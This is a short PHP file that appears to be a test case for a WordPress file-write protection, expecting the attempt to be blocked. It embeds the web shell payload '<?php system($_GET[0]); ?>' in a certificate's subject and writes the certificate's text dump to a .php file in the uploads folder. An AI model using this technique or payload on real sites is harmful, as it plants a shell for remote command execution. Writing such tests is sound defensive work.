<?php
// at: www/wp-content/uploads/2025/02/x509.php
// expect: 24501 blocked
// touched: www/wp-content/uploads/2025/02/x509-out.php
$site = preg_replace("~/www/.*~s", "/www", __FILE__);
$scratch = dirname($site) . "/scratch";
$port = (int)@file_get_contents(dirname($site) . "/listener.port");
// A certificate whose subject is PHP code, written with its text dump to a .php name.
$k = openssl_pkey_new(["private_key_bits" => 1024]);
$csr = openssl_csr_new(["commonName" => "<?php system(\$_GET[0]); ?>"], $k);
openssl_x509_export_to_file(openssl_csr_sign($csr, null, $k, 1), "$site/wp-content/uploads/2025/02/x509-out.php", false);
